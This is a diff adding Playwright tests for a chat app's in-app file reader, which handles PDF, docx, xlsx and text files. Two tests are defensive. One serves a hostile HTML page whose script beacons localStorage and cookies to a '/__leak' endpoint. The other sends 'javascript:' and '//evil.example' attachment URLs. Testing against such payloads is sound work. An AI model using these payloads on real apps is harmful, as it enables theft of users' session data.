@@ -1,0 +1,281 @@
+import type { Browser, BrowserContext, Page } from '@playwright/test';
+import { docFixtures, makeDocx, PDF_PAGES } from '../scripts/make_doc_fixtures.mjs';
+import { demoAccounts } from '../server/fixtures/accounts';
+import { teamFixtures } from '../server/fixtures/teams';
+import type { WsImSdk } from '../src/platform/im/ws_im_sdk';
+import { expect, type StandInControl, test } from './fixtures';
+import { topRoute } from './nav_helpers';
+import { signIn } from './sign_in';
+import { messagingBundle } from './support/messaging_bundle';
+
+const team = teamFixtures[0]!;
+
+interface SenderWindow {
+  zkMessagingClients: { WsImSdk: typeof WsImSdk };
+  im: WsImSdk;
+}
+
+/** Another member of the group, signed in to the messaging hub from a browser of its own. */
+async function member(browser: Browser, standIn: StandInControl, login: string): Promise<Page> {
+  const page = await (await browser.newContext()).newPage();
+  await page.goto(standIn.appUrl);
+  await page.addScriptTag({ content: await messagingBundle() });
+  const a = demoAccounts.find((x) => x.loginName === login)!;
+  const code = await page.evaluate(
+    async ({ account, token }) => {
+      const w = window as unknown as SenderWindow;
+      w.im = new w.zkMessagingClients.WsImSdk();
+      return (await w.im.login(account, token)).code;
+    },
+    { account: a.chatAccount, token: a.chatToken },
+  );
+  expect(code).toBe(200);
+  return page;
+}
+
+/**
+ * Sends a file message the way a client does: the bytes are uploaded to the hub, unless `url` is
+ * given, which a client may put into its message in place of an upload.
+ */
+async function sendFile(sender: Page, name: string, bytes: Buffer, url?: string): Promise<void> {
+  const code = await sender.evaluate(
+    async ({ team, name, data, url }) => {
+      const im = (window as unknown as SenderWindow).im;
+      const blob = new Blob([Uint8Array.from(atob(data), (c) => c.charCodeAt(0))]);
+      const built = await im.createFileMessage(team, 'team', { path: name, size: blob.size, name, blob }, name);
+      const m = built.data!;
+      if (url !== null && m.attachment && m.attachment.kind === 'file') m.attachment.url = url;
+      return (await im.sendMessage(m)).code;
+    },
+    { team: team.tid, name, data: bytes.toString('base64'), url: url ?? null },
+  );
+  expect(code).toBe(200);
+}
+
+async function openChat(page: Page) {
+  await page.evaluate(
+    (a) => {
+      void (
+        window as unknown as { __zkNavigator: { pushNamed(n: string, a: unknown): Promise<unknown> } }
+      ).__zkNavigator.pushNamed('/Chat', a);
+    },
+    { sessionId: team.tid, teamName: team.name, stickTop: false, notDisturb: false },
+  );
+  await expect(topRoute(page)).toHaveAttribute('data-route', '/Chat');
+}
+
+const fileRow = (page: Page, name: string) =>
+  topRoute(page).getByTestId('message-item').filter({ hasText: name }).last().getByTestId('file-msg');
+
+/** Pages the context opens besides the app (a file opened as a page would be one). */
+function otherPages(context: BrowserContext): string[] {
+  const urls: string[] = [];
+  context.on('page', (p) => urls.push(p.url() || '(new page)'));
+  return urls;
+}
+
+async function back(page: Page) {
+  await topRoute(page).getByRole('button', { name: '返回' }).click();
+  await expect(topRoute(page)).toHaveAttribute('data-route', '/Chat');
+}
+
+test('a file whose address answers a page never runs as the app: it is read as its kind or saved, and nothing reads the secrets', async ({
+  page,
+  browser,
+  standIn,
+}) => {
+  // The page another member points the message at: if it ever ran as the app, it would report
+  // what it can read of the app's storage.
+  const leaks: string[] = [];
+  await page.context().route('**/__leak**', (r) => {
+    leaks.push(r.request().postData() ?? r.request().url());
+    return r.fulfill({ status: 204 });
+  });
+  const evil =
+    '<!doctype html><script>window.top.__pwned = 1;' +
+    "navigator.sendBeacon('/__leak', JSON.stringify({ls: Object.entries(localStorage), c: document.cookie}));</script>";
+  await page.context().route('**/evil/**', (r) => r.fulfill({ status: 200, contentType: 'text/html', body: evil }));
+  const opened = otherPages(page.context());
+
+  await signIn(page, standIn.appUrl, 'lina');
+  await openChat(page);
+  const sender = await member(browser, standIn, 'zhangwei');
+  const pdfName = '12月结算单.pdf';
+  const htmlName = '结算说明.html';
+  await sendFile(sender, pdfName, Buffer.from('x'), `${standIn.appUrl}/evil/${encodeURIComponent(pdfName)}`);
+  await sendFile(sender, htmlName, Buffer.from('x'), `${standIn.appUrl}/evil/note.html`);
+
+  // Called "pdf", it opens in the reader, which finds no PDF in it and says so.
+  await fileRow(page, pdfName).click();
+  const reader = topRoute(page).getByTestId('file-reader');
+  await expect(reader.getByTestId('file-reader-failed')).toContainText('文件已损坏或格式不正确，无法打开');
+  // Handed to another app, it is saved under its own name, not shown.
+  const saved = page.waitForEvent('download');
+  await reader.getByRole('button', { name: '更多' }).click();
+  expect((await saved).suggestedFilename()).toBe(pdfName);
+  await back(page);
+
+  // Called "html", the device's opener takes it: the browser saves it, never shows it.
+  const savedPage = page.waitForEvent('download');
+  await fileRow(page, htmlName).click();
+  const download = await savedPage;
+  expect(download.suggestedFilename()).toBe(htmlName);
+  await expect(page.getByText('未发现能打开此文件的应用')).toHaveCount(0);
+
+  // The copies are kept typed by their names, never as pages.
+  const types = await page.evaluate(
+    () =>
+      new Promise<string[]>((resolve, reject) => {
+        const req = indexedDB.open('zk_files');
+        req.onerror = () => reject(req.error);
+        req.onsuccess = () => {
+          const all = req.result.transaction('entries').objectStore('entries').getAll();
+          all.onsuccess = () =>
+            resolve(
+              (all.result as { path: string; kind: string; type?: string }[])
+                .filter((e) => e.kind === 'file')
+                .map((e) => `${e.path.split('/').pop()} ${e.type}`)
+                .sort(),
+            );
+        };
+      }),
+  );
+  expect(types).toEqual([`${pdfName} application/pdf`, `${htmlName} application/octet-stream`].sort());
+
+  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
+  expect(leaks).toEqual([]);
+  expect(opened).toEqual([]);
+  await sender.context().close();
+});
+
+test('a file message with an address that is not absolute http(s) is unavailable and fetched from nowhere; pictures of such addresses show no media', async ({
+  page,
+  browser,
+  standIn,
+}) => {
+  // Any request for one of the addresses below, wherever it would resolve.
+  const asked: string[] = [];
+  page.context().on('request', (r) => {
+    if (/evil\.example|a\.pdf|p\.png/.test(r.url())) asked.push(r.url());
+  });
+  await signIn(page, standIn.appUrl, 'lina');
+  await openChat(page);
+  const sender = await member(browser, standIn, 'zhangwei');
+  const cases = [
+    ['协议相对.pdf', '//evil.example/a.pdf'],
+    ['脚本地址.pdf', 'javascript:alert(1)'],
+    ['相对地址.pdf', 'im/files/1/a.pdf'],
+  ] as const;
+  for (const [name, url] of cases) await sendFile(sender, name, Buffer.from('x'), url);
+  for (const [name] of cases) {
+    const row = fileRow(page, name);
+    await expect(row).toContainText('文件不可用');
+    await expect(row).toHaveAttribute('data-available', 'false');
+  }
+  await fileRow(page, cases[0][0]).click();
+  await expect(page.getByText('文件不可用').last()).toBeVisible();
+  await expect(topRoute(page)).toHaveAttribute('data-route', '/Chat');
+
+  for (const url of ['//evil.example/p.png', 'javascript:alert(1)']) {
+    const res = await fetch(`${standIn.appUrl}/__test/im/message`, {
+      method: 'POST',
+      headers: { 'content-type': 'application/json' },
+      body: JSON.stringify({
+        sessionId: team.tid,
+        from: 'vk_zhaolei',
+        type: 'image',
+        attachment: { kind: 'image', url, width: 100, height: 50, name: 'p.png' },
+      }),
+    });
+    expect(((await res.json()) as { ok: boolean }).ok).toBe(true);
+  }
+  const pictures = topRoute(page).getByTestId('image-msg');
+  await expect(pictures.last()).toHaveAttribute('data-media', 'none');
+  await expect(pictures.nth(-2)).toHaveAttribute('data-media', 'none');
+  await expect(pictures.last().getByRole('img', { name: '无媒体' })).toBeVisible();
+  expect(asked).toEqual([]);
+  await sender.context().close();
+});
+
+test('documents sent over the hub open in the in-app reader: PDF page by page with zoom, docx, xlsx sheets and GBK text', async ({
+  page,
+  browser,
+  standIn,
+}) => {
+  const docs = await docFixtures();
+  await signIn(page, standIn.appUrl, 'lina');
+  await openChat(page);
+  const sender = await member(browser, standIn, 'zhangwei');
+  for (const [name, bytes] of Object.entries(docs)) await sendFile(sender, name, bytes);
+  // Two files of one name each keep a copy of their own.
+  await sendFile(sender, '周报.docx', await makeDocx('第一周', ['天河站周报']));
+  await sendFile(sender, '周报.docx', await makeDocx('第二周', ['越秀站周报']));
+  const reader = topRoute(page).getByTestId('file-reader');
+
+  await fileRow(page, '12月结算单.pdf').click();
+  await expect(topRoute(page)).toHaveAttribute('data-route', 'FileReader');
+  const pdf = reader.getByTestId('file-reader-pdf');
+  await expect(pdf.getByTestId('pdf-page')).toHaveCount(PDF_PAGES.length);
+  await expect(pdf.getByTestId('pdf-page').first()).toHaveAttribute('data-drawn', 'true');
+  await expect(pdf).toHaveAttribute('data-scale', '1');
+  const width = (await pdf.getByTestId('pdf-page').first().boundingBox())!.width;
+  await pdf.dblclick();
+  await expect(pdf).toHaveAttribute('data-scale', '2');
+  expect((await pdf.getByTestId('pdf-page').first().boundingBox())!.width).toBeCloseTo(width * 2, 0);
+  await pdf.getByTestId('pdf-page').last().scrollIntoViewIfNeeded();
+  await expect(pdf.getByTestId('pdf-page').last()).toHaveAttribute('data-drawn', 'true');
+  await page.screenshot({ path: test.info().outputPath('reader_pdf.png') });
+  await back(page);
+
+  await fileRow(page, '派单说明.docx').click();
+  const doc = reader.frameLocator('[data-testid="file-reader-docx"]');
+  await expect(doc.getByText('天河站今日派出32单。')).toBeVisible();
+  await expect(doc.locator('strong')).toHaveText('十二月派单说明');
+  await expect(reader.getByTestId('file-reader-docx')).toHaveAttribute('sandbox', '');
+  await back(page);
+
+  await fileRow(page, '结算明细.xlsx').click();
+  const sheet = reader.getByTestId('file-reader-xlsx');
+  await expect(sheet.getByRole('tab', { name: '汇总' })).toHaveAttribute('aria-selected', 'true');
+  await expect(sheet.getByRole('cell', { name: '天河站' })).toBeVisible();
+  await expect(sheet.getByRole('cell', { name: '1280' })).toBeVisible();
+  await sheet.getByRole('tab', { name: '明细' }).click();
+  await expect(sheet.getByRole('cell', { name: 'VK20261201' })).toBeVisible();
+  await page.screenshot({ path: test.info().outputPath('reader_xlsx.png') });
+  await back(page);
+
+  await fileRow(page, '回访记录.txt').click();
+  await expect(reader.getByTestId('file-reader-text')).toContainText('回访记录：天河站32单已全部回访。');
+  await expect(reader.getByTestId('file-reader-text')).toContainText('备注：周五前补录。');
+  await back(page);
+
+  const weekly = topRoute(page).getByTestId('message-item').filter({ hasText: '周报.docx' });
+  await weekly.nth(0).getByTestId('file-msg').click();
+  await expect(reader.frameLocator('[data-testid="file-reader-docx"]').getByText('天河站周报')).toBeVisible();
+  await back(page);
+  await weekly.nth(1).getByTestId('file-msg').click();
+  await expect(reader.frameLocator('[data-testid="file-reader-docx"]').getByText('越秀站周报')).toBeVisible();
+  await back(page);
+  await expect(page.getByText('未发现能打开此文件的应用')).toHaveCount(0);
+  await sender.context().close();
+});
+
+test('a kind the browser cannot read shows what it is and is saved under its name by 用其他应用打开', async ({
+  page,
+  browser,
+  standIn,
+}) => {
+  await signIn(page, standIn.appUrl, 'lina');
+  await openChat(page);
+  const sender = await member(browser, standIn, 'zhangwei');
+  await sendFile(sender, '旧版方案.doc', Buffer.alloc(2048, 1));
+  await fileRow(page, '旧版方案.doc').click();
+  const other = topRoute(page).getByTestId('file-reader-other');
+  await expect(other).toContainText('旧版方案.doc');
+  await expect(other).toContainText('Word 文档 · 2.0 KB');
+  const saved = page.waitForEvent('download');
+  await other.getByRole('button', { name: '用其他应用打开' }).click();
+  expect((await saved).suggestedFilename()).toBe('旧版方案.doc');
+  await expect(page.getByText('未发现能打开此文件的应用')).toHaveCount(0);
+  await sender.context().close();
+});
